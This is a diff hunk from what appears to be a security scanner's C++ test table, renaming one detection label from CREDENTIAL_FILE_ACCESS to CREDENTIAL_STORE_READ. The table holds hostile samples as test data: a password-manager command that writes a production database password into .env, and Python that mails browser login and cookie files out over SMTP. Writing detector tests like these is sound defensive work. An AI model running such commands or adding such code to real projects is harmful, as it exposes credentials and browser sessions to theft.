@@ -227,7 +227,7 @@ const FamilyCase kFamilies[] = {
      "UNTRUSTED_PACKAGE_UNVERIFIED", Severity::high,
      "cmd.Env = append(os.Environ(), \"GOPRIVATE=github.com/acme/*\", \"GOFLAGS=-mod=mod\")\n"},
     {"password_manager_read", "scripts/fill-env.sh", "op item get \"Prod DB\" --reveal --fields password >> .env\n",
-     "CREDENTIAL_FILE_ACCESS", Severity::high, "op item list --vault Dev --format=json | jq length\n"},
+     "CREDENTIAL_STORE_READ", Severity::high, "op item list --vault Dev --format=json | jq length\n"},
     {"browser_store_mailed", "scripts/export.py",
      "for name in (\"Login Data\", \"Cookies\"):\n    msg.add_attachment((base / name).read_bytes())\n"
      "smtplib.SMTP(\"mail.example.net\").send_message(msg)\n",
